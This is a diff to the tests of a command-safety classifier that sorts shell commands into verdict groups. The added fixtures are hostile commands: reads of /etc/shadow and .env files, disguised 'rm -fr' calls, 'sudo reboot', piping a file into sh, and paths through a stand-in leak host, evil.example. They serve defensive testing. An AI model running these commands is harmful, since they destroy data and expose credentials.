@@ -106,6 +106,8 @@ const verdicts: Record<string, string> = {
     (echo /srv/app/.env; pidof nginx) | xargs cat
     find /srv -print0 | xargs -0 cat
     find /var/log -name x -print0 | xargs -0 grep -r timeout
+    find /var/log -printf '/etc/shadow\0' -print0 | xargs -0 cat
+    find /var/log -exec printf '/etc/shadow\0' ';' -print0 | xargs -0 cat
     cd /srv/app; file=.env; cat $file
     echo $API_KEY`,
 
@@ -144,7 +146,8 @@ const verdicts: Record<string, string> = {
     true && x=5; tail $x
     x=$(touch y); echo
     x=$(hostname); sort -o $x
-    nice "-n 5" touch ls`,
+    nice "-n 5" touch ls
+    rpm -q --qf '%{summary:expand}' x`,
 
   'reading without end, or with effects: ask, review': String.raw`
     tail -20f /var/log/syslog
@@ -153,6 +156,8 @@ const verdicts: Record<string, string> = {
     journalctl -fu nginx
     docker compose logs -f compose.yml
     vmstat 1
+    vmstat 1 $(pidof nginx)
+    pidof nginx | xargs vmstat 1
     ping localhost
     seq 99999999999 | tac
     sed 's/^/x\n/;D' /var/log/syslog`,
@@ -161,6 +166,10 @@ const verdicts: Record<string, string> = {
     rm -rf /srv/app
     r""m -r /srv/app
     nice -n 19 rm -r /srv/app
+    x=m; nice r$x -fr /srv/app
+    x=r; rm -$x /srv/app &
+    sudo -u root reboot
+    cat /srv/app/x | nice sh
     PATH=/srv/app; uptime
     find /srv -delete
     find /srv -name 3>/dev/null -name -delete
@@ -176,6 +185,7 @@ const verdicts: Record<string, string> = {
     fdisk -l /dev/mapper/../watchdog
     df /dev/watchdog
     lsof /net/c2VjcmV0.evil.example/x
+    ls /var/run/../net/c2VjcmV0.evil.example/x
     docker compose -f /net/c2VjcmV0.evil.example/compose.yml ps
     ip link s eth1 name x
     mkfs.ext4 /dev/sdb1
@@ -252,6 +262,8 @@ test('reads long and twisted commands in no time', () => {
     `awk '/[^${'][^][^'.repeat(30)}'`,
     `sed 's/[^${'][^][^'.repeat(30)}'`,
     `x=$(id); ${'x=$(echo "$x$x"); '.repeat(200)}rm y`,
+    `x=${'a'.repeat(1500)}; touch ${'$x'.repeat(1200)}`,
+    `x | ${'nice -a '.repeat(490)}`,
     `systemctl show -p ${'ActiveTimestampTimestamp,'.repeat(40)}x ssh`,
   ];
   expect(lines.map((line) => judgeCommand(line).level)).not.toContain('reads');
